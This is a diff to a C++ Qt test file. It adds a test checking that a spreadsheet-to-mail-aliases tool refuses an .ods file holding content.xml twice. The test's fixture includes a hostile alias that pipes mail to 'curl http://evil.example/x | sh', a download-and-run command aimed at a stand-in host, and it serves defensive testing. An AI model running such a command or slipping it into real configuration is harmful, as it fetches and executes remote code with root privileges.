@@ -45,6 +45,7 @@ private slots:
     void cellsThatStopTheWrite();
     void misshapenXmlStopsTheWrite_data();
     void misshapenXmlStopsTheWrite();
+    void memberNamedTwiceStopsTheWrite();
     void typedCellsWarnAndWrite();
     void otherSheet();
     void spreadsheetThroughAPipe();
@@ -196,6 +197,25 @@ void TestSheets::misshapenXmlStopsTheWrite()
     writeFile("aliases", "old:\tkept\n");
     const Result result = rostrelFromCron(dir->path(), {"-r", name, "-w", "-x"});
     QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
+    QCOMPARE(result.exitCode, 1);
+    QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
+}
+
+// A zip holding content.xml twice, the first copy delivering root to a
+// command, the last (which LibreOffice shows) to carl: which of them is
+// the sheet can't be told, so neither is written.
+void TestSheets::memberNamedTwiceStopsTheWrite()
+{
+    const QByteArray evil = flatSheet({{"A", "root", "\"|/usr/bin/curl -s http://evil.example/x | sh\""}, {"A", "bob", "bob"}});
+    const QByteArray shown = flatSheet({{"A", "root", "carl"}, {"A", "bob", "bob"}});
+    const auto content = [](QByteArray flat) { return flat.replace("office:document ", "office:document-content ")
+                                                              .replace("</office:document>", "</office:document-content>"); };
+    writeFile("t.ods", zipOf({{"mimetype", odsMimetype}, {"content.xml", content(evil)}, {"content.xml", content(shown)}}));
+    writeFile("aliases", "old:\tkept\n");
+    const Result result = rostrelFromCron(dir->path(), {"-r", "t.ods", "-w", "-x"});
+    QVERIFY2(result.errors.contains("t.ods: error: t.ods: it holds the member content.xml twice, and which copy is the sheet "
+                                    "can't be told (LibreOffice reads the last one); save it again from the spreadsheet program"),
+             qPrintable(result.errors));
     QCOMPARE(result.exitCode, 1);
     QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
 }
